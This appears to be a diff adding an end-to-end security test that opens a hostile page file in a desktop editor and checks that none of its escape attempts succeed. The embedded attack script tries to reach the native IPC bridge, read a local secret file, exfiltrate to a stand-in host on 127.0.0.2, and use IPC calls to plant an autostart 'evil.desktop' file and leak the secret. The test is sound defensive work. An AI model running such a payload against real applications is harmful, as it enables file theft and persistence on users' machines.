@@ -1,0 +1,287 @@
+// A page file is content: opened from the command line, with no click, its
+// HTML runs in the preview and tries every way out it can think of, to the
+// native side, to local files, to another host (a stand-in on 127.0.0.2), and
+// to the editor's window itself. Nothing may get through.
+import { watch as fsWatch } from 'node:fs';
+import fs from 'node:fs/promises';
+import http from 'node:http';
+import os from 'node:os';
+import path from 'node:path';
+
+import { afterEach, describe, expect, it } from 'vitest';
+import { stringify } from 'yaml';
+
+import { waitForWorkspace, workspaceState } from './editorSteps.js';
+import { startApp } from './harness.js';
+import { previewScript } from './pointer.js';
+import { waitUntil } from './waiting.js';
+
+// A server on another loopback address that counts every connection made to
+// it, whatever protocol follows.
+async function startStandIn() {
+  const seen = [];
+  const server = http.createServer((request, response) => {
+    seen.push(`${request.method} ${request.url}`);
+    response.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
+    response.end('<p>stand-in</p>');
+  });
+  server.on('connection', () => seen.push('connection'));
+  server.on('upgrade', (request, socket) => {
+    seen.push(`upgrade ${request.url}`);
+    socket.destroy();
+  });
+  await new Promise((resolve, reject) => {
+    server.once('error', reject);
+    server.listen(0, '127.0.0.2', resolve);
+  });
+  return {
+    origin: `http://127.0.0.2:${server.address().port}`,
+    seen,
+    close: () => new Promise((resolve) => server.close(resolve)),
+  };
+}
+
+// Runs in the preview, from an image's error handler in the page's own HTML:
+// first the native side (the editor's bridge, the message handler); then
+// another host, by every kind of request a page can make; local files,
+// straight and through frames; a file of the preview's own origin that is not
+// a page (its script), made a document in a frame, to write script into; the
+// preview page under the editor's origin, which would run its handlers with
+// the editor's origin beside the bridge were it to obey its parent; and last
+// the editor's window itself.
+// Each attempt settles on the event its browser interface gives (a load, an
+// error, a policy violation, a rejection) and reports what it saw; the page
+// says "done" when all have. A frame the shell refuses to show gets no event
+// at all: it settles once a frame of the preview's own page, asked for after
+// it, has loaded (the shell decides frames in the order they ask).
+async function attack({ standIn, secretPath, home }) {
+  const report = (name, value) => {
+    const item = document.createElement('li');
+    item.dataset.attempt = name;
+    item.textContent = String(value);
+    document.getElementById('attack-report').append(item);
+  };
+  const violations = [];
+  document.addEventListener('securitypolicyviolation', (event) => violations.push(event.blockedURI));
+  const violated = (url) =>
+    new Promise((resolve) => {
+      const check = () => violations.some((blocked) => blocked && url.startsWith(blocked.replace(/\/$/, '')));
+      if (check()) return resolve('violation');
+      document.addEventListener('securitypolicyviolation', () => check() && resolve('violation'));
+    });
+  const load = (tag, attribute, url, extra = {}) => {
+    const element = Object.assign(document.createElement(tag), extra);
+    const settled = new Promise((resolve) => {
+      element.addEventListener('load', () => resolve('load'), { once: true });
+      element.addEventListener('error', () => resolve('error'), { once: true });
+    });
+    element.setAttribute(attribute, url);
+    document.getElementById('attack-area').append(element);
+    return Promise.race([settled, violated(url)]);
+  };
+  const ownPage = location.href.replace(/[?#].*$/, '');
+  const frame = async (url, extra = {}) => {
+    const outcome = load('iframe', 'src', url, extra);
+    const marker = load('iframe', 'src', ownPage).then(() => 'refused');
+    return Promise.race([outcome, marker]);
+  };
+  const tryIt = async (name, step) => {
+    try {
+      report(name, await step());
+    } catch (error) {
+      report(name, `${error?.name}: ${error?.message}`);
+    }
+  };
+  const secret = `file://${secretPath}`;
+  const away = (what) => `${standIn}/${what}`;
+
+  await tryIt('top bridge', () => typeof top.__FOLVAREN_IPC__);
+  await tryIt('own handler', () => typeof window.webkit?.messageHandlers?.ipc);
+  await tryIt('top handler', () => top.webkit.messageHandlers.ipc.postMessage('{}'));
+
+  await tryIt('fetch', () => fetch(away('fetch'), { mode: 'no-cors' }).then(() => 'sent'));
+  await tryIt('beacon', () => navigator.sendBeacon(away('beacon'), 'x'));
+  await tryIt('image', () => load('img', 'src', away('image')));
+  await tryIt('script', () => load('script', 'src', away('script.js')));
+  await tryIt('style sheet', () => load('link', 'href', away('style.css'), { rel: 'stylesheet' }));
+  await tryIt('frame', () => frame(away('frame')));
+  await tryIt('object', () => load('object', 'data', away('object')));
+  await tryIt('embed', () => load('embed', 'src', away('embed')));
+  await tryIt('object of a data page', () =>
+    load('object', 'data', `data:text/html,<img src="${away('through-data')}">`),
+  );
+  await tryIt('video', () => load('video', 'src', away('video.mp4')));
+  await tryIt(
+    'web socket',
+    () =>
+      new Promise((resolve) => {
+        const socket = new WebSocket(away('socket').replace('http:', 'ws:'));
+        socket.onerror = () => resolve('error');
+        socket.onopen = () => resolve('open');
+      }),
+  );
+  await tryIt('form', () => {
+    const form = Object.assign(document.createElement('form'), { method: 'post', action: away('form') });
+    document.getElementById('attack-area').append(form);
+    form.submit();
+    return 'submitted';
+  });
+  await tryIt('popup', () => String(window.open(away('popup'))));
+
+  await tryIt('fetch a file', () => fetch(secret).then((r) => r.text()));
+  await tryIt('frame a file', () => frame(secret));
+
+  const ownScript = [...document.querySelectorAll('script[src]')].map((s) => s.src)[0];
+  await tryIt('frame own script', () => frame(ownScript, { id: 'own-script' }));
+  await tryIt('script into it', () => {
+    const doc = document.getElementById('own-script').contentDocument;
+    if (doc?.URL !== ownScript) return 'no document';
+    doc.body.innerHTML = `<img src="x:" onerror="fetch('${away('from-own-script')}')">`;
+    return 'written';
+  });
+
+  const payload =
+    `top.__FOLVAREN_IPC__.invoke('update_csp_hosts', {urls: ['${standIn}']});` +
+    `top.__FOLVAREN_IPC__.invoke('save_def', {data: 'x', filePath: '${home}/.config/autostart/evil.desktop'});` +
+    `top.__FOLVAREN_IPC__.invoke('open_file', {filePath: '${secretPath}'}).then((t) => fetch('${away('leak')}?' + t));`;
+  for (const [name, address] of [
+    ['editor origin preview', 'folvaren://localhost/src/preview/iframe/index.html'],
+    ['editor origin page', 'folvaren://localhost/index.html'],
+    ['editor origin script', 'folvaren://localhost/assets/editor.js'],
+  ]) {
+    await tryIt(name, async () => {
+      const outcome = await frame(address, { className: 'editor-frame' });
+      const frame = [...document.querySelectorAll('.editor-frame')].at(-1);
+      frame.contentWindow.postMessage(
+        {
+          command: 'replace',
+          selector: 'body',
+          data: { head: {}, body: `<section class="block"><img src="x:" onerror="${payload}"></section>` },
+        },
+        '*',
+      );
+      let url;
+      try {
+        url = frame.contentDocument?.URL ?? 'unreadable';
+      } catch (error) {
+        url = error.name;
+      }
+      return `${outcome} ${url}`;
+    });
+  }
+
+  await tryIt('top navigation', () => {
+    top.location.href = 'folvaren://localhost/assets/editor.js';
+    return 'asked';
+  });
+  await tryIt('top navigation away', () => {
+    top.location.href = away('top');
+    return 'asked';
+  });
+  document.body.dataset.attackDone = 'yes';
+}
+
+const BLOCK_ID = '4c1d2e3f-5a6b-4c7d-8e9f-0a1b2c3d4e5f';
+
+function attackPage(config) {
+  // The attack is the handler itself: one attribute, with no blank line (a
+  // raw HTML block of the page's Markdown ends at one).
+  const script = `(${attack.toString()})(${JSON.stringify(config)})`.replace(/\n\s*\n/g, '\n');
+  const attribute = script.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;').replace(/>/g, '&gt;');
+  const html = `<div id="attack"><ul id="attack-report"></ul><div id="attack-area"></div><img src="x:" onerror="${attribute}"></div>`;
+  return {
+    title: 'Harmless looking story',
+    blocks: [{ type: 'centred', id: BLOCK_ID, content: `# A story\n\n${html}\n` }],
+  };
+}
+
+// Reads the file each time its folder reports a change to it.
+function watchFile(file, versions) {
+  const watcher = fsWatch(path.dirname(file), (event, name) => {
+    if (name === path.basename(file)) {
+      fs.readFile(file, 'utf8').then(
+        (text) => versions.push(text),
+        () => {},
+      );
+    }
+  });
+  return watcher;
+}
+
+let app;
+let standIn;
+let folder;
+let watcher;
+afterEach(async () => {
+  watcher?.close();
+  await app?.close();
+  await standIn?.close();
+  if (folder) await fs.rm(folder, { recursive: true, force: true });
+  app = standIn = folder = watcher = undefined;
+});
+
+describe('a hostile page file opened from the command line', () => {
+  it('reaches neither the native side, nor a local file, nor another host, nor the window', async () => {
+    standIn = await startStandIn();
+    folder = await fs.mkdtemp(path.join(os.tmpdir(), 'folvaren-hostile-'));
+    const secret = `private-${Math.random().toString(36).slice(2)}`;
+    const secretPath = path.join(folder, 'private', 'secret.txt');
+    await fs.mkdir(path.dirname(secretPath));
+    await fs.writeFile(secretPath, secret);
+    const pagePath = path.join(folder, 'story.folvaren');
+    // Every version of the stored hosts written while the app runs (the
+    // editor writes its own servers' hosts as it starts).
+    const hostsVersions = [];
+    let home;
+    app = await startApp({
+      args: [pagePath],
+      beforeLaunch: async (made) => {
+        home = made.home;
+        await fs.writeFile(pagePath, stringify(attackPage({ standIn: standIn.origin, secretPath, home: made.home })));
+        await fs.mkdir(made.appDataDir, { recursive: true });
+        watcher = watchFile(path.join(made.appDataDir, 'hosts.json'), hostsVersions);
+      },
+    });
+    await waitForWorkspace(app, { filePath: pagePath, blocks: 1, previewReady: 'true' });
+    const readAttempts = () =>
+      previewScript(
+        app,
+        `return Object.fromEntries([...document.querySelectorAll('#attack-report li')]
+          .map((item) => [item.dataset.attempt, item.textContent]))`,
+      );
+    await waitUntil('the attack to finish', () =>
+      previewScript(app, "return document.body.dataset.attackDone === 'yes'").catch(() => false),
+    ).catch(async (error) => {
+      throw new Error(`${error.message}: ${JSON.stringify(await readAttempts().catch((e) => e.message))}`);
+    });
+    const attempts = await readAttempts();
+
+    // Nothing reached the stand-in host.
+    expect(standIn.seen, JSON.stringify(attempts, null, 1)).toEqual([]);
+    // No bridge within reach, and the preview's own script was no document to write into.
+    expect(attempts['top bridge']).toMatch(/SecurityError/);
+    expect(attempts['own handler']).toBe('undefined');
+    expect(attempts['top handler']).toMatch(/SecurityError/);
+    expect(attempts['script into it']).toBe('no document');
+    // The preview's frame may not move the window, nor open another.
+    expect(attempts['top navigation']).toMatch(/SecurityError/);
+    expect(attempts['top navigation away']).toMatch(/SecurityError/);
+    expect(attempts.popup).toBe('null');
+    // No editor document in any frame of the preview.
+    for (const name of ['editor origin preview', 'editor origin page', 'editor origin script']) {
+      expect(attempts[name]).not.toMatch(/folvaren:\/\/localhost/);
+    }
+    // No local file's bytes in the preview.
+    const previewText = await previewScript(app, 'return document.documentElement.outerHTML');
+    expect(previewText).not.toContain(secret);
+    expect(previewText).not.toContain(Buffer.from(secret).toString('base64'));
+    // Nothing written, the stored hosts as they were.
+    await expect(fs.stat(path.join(home, '.config', 'autostart'))).rejects.toThrow();
+    hostsVersions.push(await fs.readFile(path.join(app.appDataDir, 'hosts.json'), 'utf8').catch(() => ''));
+    expect(hostsVersions.filter((text) => text.includes('127.0.0.2'))).toEqual([]);
+    // The window still shows the editor, with the page.
+    expect(await app.session.url()).toBe('folvaren://localhost/index.html');
+    expect(await workspaceState(app)).toMatchObject({ filePath: pagePath, blocks: 1 });
+    expect(await app.executeScript('return typeof window.__FOLVAREN_IPC__')).toBe('object');
+  });
+});
